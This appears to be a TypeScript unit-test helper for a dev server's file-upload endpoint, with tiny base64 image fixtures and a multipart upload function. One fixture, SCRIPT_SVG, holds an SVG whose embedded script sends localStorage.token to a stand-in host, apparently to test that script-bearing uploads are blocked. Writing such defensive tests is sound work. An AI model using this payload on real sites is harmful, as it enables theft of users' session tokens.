// Uploads to the development back end from unit tests, and small files to upload.
import type { DevServer } from '../../../devserver/server'

/** A 1×1 PNG. */
export const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==', 'base64')
export const GIF = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64')
export const JPEG = Buffer.from('/9j/4AAQSkZJRgABAQAAAQABAAD/2wBDAAMCAgICAgMCAgIDAwMDBAYEBAQEBAgGBgUGCQgKCgkICQkKDA8MCgsOCwkJDRENDg8QEBEQCgwSExIQEw8QEBD/yQALCAABAAEBAREA/8wABgAQEAX/2gAIAQEAAD8A0s8g/9k=', 'base64')
export const WEBP = Buffer.from('UklGRhoAAABXRUJQVlA4TA0AAAAvAAAAEAcQERGIiP4HAA==', 'base64')
/** A picture that runs a script when a browser opens it as a page. */
export const SCRIPT_SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//elsewhere.example/?t=" + localStorage.token)</script></svg>')

export interface UploadAnswer {
  code: number
  msg: string
  data: { name: string; url: string } | null
}

/** Posts one file as the app does (multipart, part "file") with a member's token. */
export async function upload(app: DevServer, type: string, token: string, fileName: string, bytes: Buffer, mimeType = 'application/octet-stream'): Promise<UploadAnswer> {
  const boundary = '----upload-test-boundary'
  const head = `--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="${fileName}"\r\nContent-Type: ${mimeType}\r\n\r\n`
  const payload = Buffer.concat([Buffer.from(head), bytes, Buffer.from(`\r\n--${boundary}--\r\n`)])
  const res = await app.inject({
    method: 'POST',
    url: `/api/file/Uploader/${type}`,
    headers: { authorization: token, 'content-type': `multipart/form-data; boundary=${boundary}` },
    payload,
  })
  return res.json() as UploadAnswer
}
